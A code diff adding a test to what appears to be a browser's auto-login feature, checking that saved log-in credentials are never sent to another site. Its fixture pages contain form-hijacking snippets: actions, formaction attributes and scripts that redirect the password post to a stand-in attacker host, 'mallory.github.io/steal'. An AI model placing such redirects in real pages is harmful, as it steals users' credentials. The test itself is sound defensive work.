@@ -316,6 +316,88 @@ TEST_P(AutoLoginTest, ALogInIsFilledOnItsOwnSiteButNotOnASiblingUnderASharedSuff
   EXPECT_EQ(messages.size(), 1);
 }
 
+// A log-in form on its own site that sends elsewhere: by its action, by the
+// submit control's formaction, or because the page's script changes the
+// action (at load, or as the form is sent). Nothing reaches the other site
+// and the user is told; by both methods.
+TEST_P(AutoLoginTest, ALogInIsNeverSentToAnotherSite) {
+  if (GetParam() == Engine::Headless) GTEST_SKIP() << "the headless engine resolves names through the system";
+  const auto at = [this](const char* host, const char* path) {
+    return QString("http://%1:%2%3").arg(host).arg(server.port()).arg(path);
+  };
+  const QString steal = at("mallory.github.io", "/steal");
+  const auto page = [&](const QString& action, const QString& formaction, const QString& script) {
+    return QString("<html><body><form method='post' %1><input type='text' name='user'>"
+                   "<input type='password' name='pass'><input type='image' name='go' value='Go' alt='Go' %2></form>"
+                   "<script>var form = document.forms[0]; %3</script></body></html>")
+        .arg(action.isEmpty() ? QString() : "action='" + action + "'",
+             formaction.isEmpty() ? QString() : "formaction='" + formaction + "'", script)
+        .toUtf8();
+  };
+  server.setPage("/steal", "<html><body>stolen</body></html>");
+  server.setPage("/to-other", page(steal, {}, {}));
+  server.setPage("/by-button", page("/do-login", steal, {}));
+  server.setPage("/changed-at-load", page("/do-login", {}, "setTimeout(function () { form.action = '" + steal + "'; }, 0);"));
+  server.setPage("/changed-on-send", page("/do-login", {},
+                                          "document.querySelector('[name=go]').addEventListener('click', function () {"
+                                          " form.action = '" + steal + "'; });"));
+  server.setPage("/own", page({}, {}, {}));
+  server.setPage("/", "<html><body>home</body></html>");
+  struct Case {
+    const char* path;
+    int method;  // 2 learned form, 0 by names
+    bool filled;
+  };
+  const Case cases[] = {{"/to-other", 2, false},       {"/to-other", 0, false},        {"/by-button", 2, false},
+                        {"/by-button", 0, false},      {"/changed-at-load", 2, false}, {"/changed-on-send", 2, true},
+                        {"/changed-on-send", 0, true}};
+  favorites::LoginData data(dm->AdsConnection1);
+  const int pageId = NewPage();
+  for (const Case& c : cases) {
+    SCOPED_TRACE(std::string(c.path) + " method " + std::to_string(c.method));
+    messages.clear();
+    const int link = AddLink(at("alice.github.io", "/after"));
+    if (c.method == 2) {
+      favorites::LearnedElement user{"text", "INPUT", "user", "ann1", {}, 0, {}};
+      favorites::LearnedElement pass{"password", "INPUT", "pass", "pw1", {}, 1, {}};
+      favorites::LearnedElement go{"image", "INPUT", "go", "Go", {}, 2, {}};
+      data.StoreLearnedForm(link, at("alice.github.io", c.path), 0, {user, pass, go});
+    } else {
+      Exec("update favorites set LOGIN=true where DBID=:id", {{"id", link}});
+      Exec("insert into favorites_login (LINK_ID, METHOD, START_URL, FORM_INDEX, LOGIN_NAME, LOGIN, PASSWORD_NAME, "
+           "PASSWORD, SUBMIT_TYPE, SUBMIT_NAME) values (:id, 0, :s, 0, 'user', 'ann1', 'pass', 'pw1', 1, 'go')",
+           {{"id", link}, {"s", at("alice.github.io", c.path)}});
+    }
+    favoriteLaunchPort.Get()->LaunchFavorite(-link, pageId, 0, 0);
+    EXPECT_EQ(server.requestCount("/steal"), 0);
+    EXPECT_EQ(server.requestCount("/after"), 0);
+    ASSERT_EQ(messages.size(), 1);
+    EXPECT_EQ(messages[0], favorites::ForeignTargetMessage(steal, at("alice.github.io", c.path), c.filled));
+    EXPECT_TRUE(messages[0].startsWith("The log-in form sends to http://mallory.github.io, not to the site of this "
+                                       "favourite (alice.github.io)."))
+        << messages[0].toStdString();
+    const velm::web::Document doc = tabs.list().BrowserById(pageId)->refreshDocument();
+    ASSERT_FALSE(doc.isNull());
+    EXPECT_EQ(doc.forms().item(0).elements().namedItem("pass").value(), c.filled ? "pw1" : "");
+  }
+  EXPECT_TRUE(Posts().isEmpty());
+
+  // A form with no action goes to its own page, which is the site's.
+  messages.clear();
+  const int own = AddLink(at("alice.github.io", "/after"));
+  favorites::LearnedElement user{"text", "INPUT", "user", "ann1", {}, 0, {}};
+  favorites::LearnedElement go{"image", "INPUT", "go", "Go", {}, 1, {}};
+  data.StoreLearnedForm(own, at("alice.github.io", "/own"), 0, {user, go});
+  favoriteLaunchPort.Get()->LaunchFavorite(-own, pageId, 0, 0);
+  EXPECT_TRUE(messages.isEmpty()) << messages.join('\n').toStdString();
+  EXPECT_TRUE(WaitUntil([&] {
+    for (const LoopbackHttpServer::Request& r : server.requests())
+      if (r.method == "POST" && r.path == "/own" && r.body.contains("user=ann1")) return true;
+    return false;
+  }));
+  EXPECT_EQ(server.requestCount("/steal"), 0);
+}
+
 TEST_P(AutoLoginTest, FillByNamesAsksSmartValuesOncePerUser) {
   const int link = AddLink(server.url("/after"));
   Exec("update favorites set LOGIN=true where DBID=:id", {{"id", link}});
